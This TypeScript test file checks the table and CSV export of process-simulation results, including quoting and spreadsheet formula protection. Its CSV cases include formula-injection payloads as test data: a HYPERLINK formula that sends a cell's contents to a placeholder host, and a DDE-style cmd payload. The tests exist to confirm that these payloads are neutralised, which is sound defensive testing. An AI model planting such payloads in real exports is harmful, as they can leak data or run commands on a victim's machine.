/*
 * Checks how a run result becomes tables and then comma-separated text. The tables join the
 * figures with names and types from the model by id, keep rows whose id the model lacks, and use
 * null for figures that do not exist. The text tests then cover quoting, formula protection and
 * the complete set of files for a run. Expected numbers follow from the fixture defaults, so
 * changing those defaults changes the rows here.
 */
import { describe, expect, it } from 'vitest';
import {
  elementsCsv,
  elementsTable,
  flowsTable,
  processTable,
  resourceNames,
  resourcesCsv,
  resourcesTable,
  resultCsvFiles,
  toCsv,
} from '../../src/report/index.js';
import type { Scenario } from '../../src/scenario/types.js';
import { elementMetrics, endEvent, processMetrics, record, resourceMetrics, runResult, smallIr } from './fixtures.js';

/**
 * One model shared by all tests below, so none of them may alter it.
 */
const ir = smallIr();

describe('result tables', () => {
  it('lays out one element per row with its model name and type and the twelve figures', () => {
    const result = runResult({ elements: record({ t1: elementMetrics(), ghost: elementMetrics({ started: 1 }) }) });
    const table = elementsTable(ir, result);
    expect(table.headers).toEqual([
      'Id', 'Name', 'Type', 'Instances started', 'Instances completed', 'Minimum time', 'Maximum time', 'Average time',
      'Total time', 'Minimum time (waiting for resource)', 'Maximum time (waiting for resource)',
      'Average time (waiting for resource)', 'Standard deviation (waiting for resource)',
      'Total time (waiting for resource)', 'Total fixed cost',
    ]);
    // "ghost" is not in the model, yet its row stays with empty name and type. Off-hours waiting
    // and queue length are in the fixture but have no column.
    expect(table.rows).toEqual([
      ['t1', 'Review', 'task', 10, 9, 1, 5, 3, 27, 0, 4, 2, 1.5, 18, 90],
      ['ghost', '', '', 1, 9, 1, 5, 3, 27, 0, 4, 2, 1.5, 18, 90],
    ]);
  });

  it('treats ids such as "constructor" as ordinary ids, not as model entries', () => {
    // On ordinary objects these two ids would find inherited functions, which would then be read
    // as a node and a flow.
    const result = runResult({ elements: record({ constructor: elementMetrics() }), flows: record({ toString: { count: 1 } }) });
    expect(elementsTable(ir, result).rows[0]!.slice(0, 3)).toEqual(['constructor', '', '']);
    expect(flowsTable(ir, result).rows).toEqual([['toString', '', '', '', 1]]);
  });

  it('leaves a figure that a stored result lacks empty instead of failing', () => {
    const partial = elementMetrics();
    delete (partial as Partial<typeof partial>).processing;
    const row = elementsTable(ir, runResult({ elements: record({ t1: partial }) })).rows[0]!;
    // Positions 5 to 8 are the four processing columns; they hold null so that the later columns
    // do not shift.
    expect(row.slice(5, 9)).toEqual([null, null, null, null]);
  });

  it('lays out flows with their ends', () => {
    const result = runResult({ flows: record({ f0: { count: 4 }, f9: { count: 0 } }) });
    const table = flowsTable(ir, result);
    expect(table.headers).toEqual(['Id', 'Name', 'From', 'To', 'Instances/Tokens completed']);
    expect(table.rows).toEqual([['f0', 'go', 'start', 't1', 4], ['f9', '', '', '', 0]]);
  });

  it('shows utilization in percent and a name only where the map has one', () => {
    // 0.625 becomes 62.5. The robot pool is missing from the name map, and the table leaves its
    // name empty instead of repeating the key.
    const result = runResult({ resources: record({ clerk: resourceMetrics(), robot: resourceMetrics({ utilization: 0 }) }) });
    const table = resourcesTable(result, record({ clerk: 'Clerk' }));
    expect(table.headers).toEqual(['Id', 'Name', 'Utilization (%)', 'Busy time', 'Fixed cost', 'Unit cost', 'Total cost']);
    expect(table.rows).toEqual([['clerk', 'Clerk', 62.5, 3600, 5, 20, 25], ['robot', '', 0, 3600, 5, 20, 25]]);
  });

  it('gives the process totals first, then one row per end event named under "Outcome"', () => {
    const result = runResult({
      process: processMetrics({ withinServiceLevel: 0.8, byEndEvent: record({ EndOk: endEvent(7, 500, 0.9), EndNo: endEvent(3, 800) }) }),
    });
    const table = processTable(result);
    expect(table.headers).toHaveLength(22);
    expect(table.headers.slice(-3)).toEqual(['Total cost', 'Within service level', 'Outcome']);
    // Each group of seven runs min, max, mean, sd, p50, p90, p95: the mean of 600 gives 300, 1200,
    // 600, 1, 600, 900, 1080. Unlike utilization, the service level stays a fraction.
    expect(table.rows[0]).toEqual([12, 10, 2, 300, 1200, 600, 1, 600, 900, 1080, 30, 120, 60, 1, 60, 90, 108, 1.25, 42.5, 510, 0.8, null]);
    // Null marks figures that exist only for the whole process: started, in flight, throughput and
    // both costs. Waiting is a tenth of the cycle time, so its mean is 50.
    expect(table.rows[1]).toEqual([null, 7, null, 250, 1000, 500, 1, 500, 750, 900, 25, 100, 50, 1, 50, 75, 90, null, null, null, 0.9, 'EndOk']);
    // EndNo was given no service level, and the outcome is the end event's id.
    expect(table.rows[2]!.slice(-2)).toEqual([null, 'EndNo']);
  });

  it('has the totals row alone without end events, with no service level', () => {
    const table = processTable(runResult());
    expect(table.rows).toHaveLength(1);
    expect(table.rows[0]!.slice(-2)).toEqual([null, null]);
  });

  it('names every pool by its stored name, its key when it has none, and keeps an empty name', () => {
    const scenario = {
      version: 1,
      name: 's',
      resources: record({
        a: { name: 'Ana', type: 'role', capacity: 1, costPerHour: 0, fixedCost: 0 },
        b: { type: 'role', capacity: 1, costPerHour: 0, fixedCost: 0 },
        c: { name: '', type: 'role', capacity: 1, costPerHour: 0, fixedCost: 0 },
      }),
    } satisfies Scenario;
    // The empty name is kept at this stage; replacing a blank name by the key happens when the
    // files are written, as the last test shows.
    expect({ ...resourceNames(scenario) }).toEqual({ a: 'Ana', b: 'b', c: '' });
    expect(Object.keys(resourceNames({ version: 1, name: 's' }))).toEqual([]);
  });
});

describe('comma-separated text', () => {
  // A comma, a quote, a line feed or a carriage return forces quotes, with inner quotes doubled; a
  // semicolon or apostrophe does not. The formula rule looks at the first character only, so "a=1"
  // is left alone.
  it.each([
    ['plain', 'plain'],
    ['a,b', '"a,b"'],
    ['say "hi"', '"say ""hi"""'],
    ['two\nlines', '"two\nlines"'],
    ['cr\rhere', '"cr\rhere"'],
    ["it's; fine", "it's; fine"],
    ['ñandú', 'ñandú'],
    // Texts a spreadsheet would run as a formula stay text, quoted with a leading apostrophe.
    ['=1+1', `"'=1+1"`],
    ['=HYPERLINK("http://x/?"&A1,"y")', `"'=HYPERLINK(""http://x/?""&A1,""y"")"`],
    ['@SUM(A1)', `"'@SUM(A1)"`],
    ["+cmd|' /C calc'!A0", `"'+cmd|' /C calc'!A0"`],
    ['-2', `"'-2"`],
    ['\tx', `"'\tx"`],
    ['\rx', `"'\rx"`],
    ['a=1', 'a=1'],
  ])('writes %j as %j', (value, field) => {
    // Every line ends with a carriage return and line feed, the last one included.
    expect(toCsv(['h'], [[value]])).toBe(`h\r\n${field}\r\n`);
  });

  it('writes numbers in their shortest text, booleans as words and nothing for null', () => {
    // Numbers are not rounded here as they are for display: 0.1 + 0.2 keeps all its digits. The
    // number -2.5 also gets no apostrophe, whereas the text "-2" does.
    expect(toCsv(['a', 'b', 'c', 'd', 'e', 'f', 'g'], [[0.1 + 0.2, Number.NaN, true, false, null, undefined, -2.5]])).toBe(
      'a,b,c,d,e,f,g\r\n0.30000000000000004,NaN,true,false,,,-2.5\r\n',
    );
  });

  it('keeps the header line of an empty table', () => {
    const csv = elementsCsv(ir, runResult({ elements: record({}) }));
    // The two parts are the header and the empty text after its line end.
    expect(csv.split('\r\n')).toHaveLength(2);
    expect(csv.endsWith('Total fixed cost\r\n')).toBe(true);
  });

  it('exports utilization in percent and durations in seconds', () => {
    // The comma inside the name makes that one field quoted; 3600 stays in seconds with no
    // conversion to hours.
    expect(resourcesCsv(runResult(), record({ clerk: 'Clerk, senior' }))).toBe(
      'Id,Name,Utilization (%),Busy time,Fixed cost,Unit cost,Total cost\r\nclerk,"Clerk, senior",62.5,3600,5,20,25\r\n',
    );
  });

  it('writes the four files of a run, showing a blank-named pool by its key', () => {
    const scenario = {
      version: 1,
      name: 's',
      resources: record({ clerk: { name: '  ', type: 'role', capacity: 1, costPerHour: 0, fixedCost: 0 } }),
    } satisfies Scenario;
    const files = resultCsvFiles(ir, scenario, runResult());
    expect(Object.keys(files)).toEqual(['elements', 'flows', 'process', 'resources']);
    // The name of two spaces counts as blank, so the key appears in both columns.
    expect(files.resources.split('\r\n')[1]).toBe('clerk,clerk,62.5,3600,5,20,25');
    expect(files.flows).toBe('Id,Name,From,To,Instances/Tokens completed\r\nf1,,t1,EndOk,10\r\n');
    // Splitting on commas works here because no process header contains one.
    expect(files.process.split('\r\n')[0]!.split(',').at(-1)).toBe('Outcome');
    expect(files.elements.split('\r\n')[1]!.startsWith('t1,Review,task,10,9,')).toBe(true);
  });
});
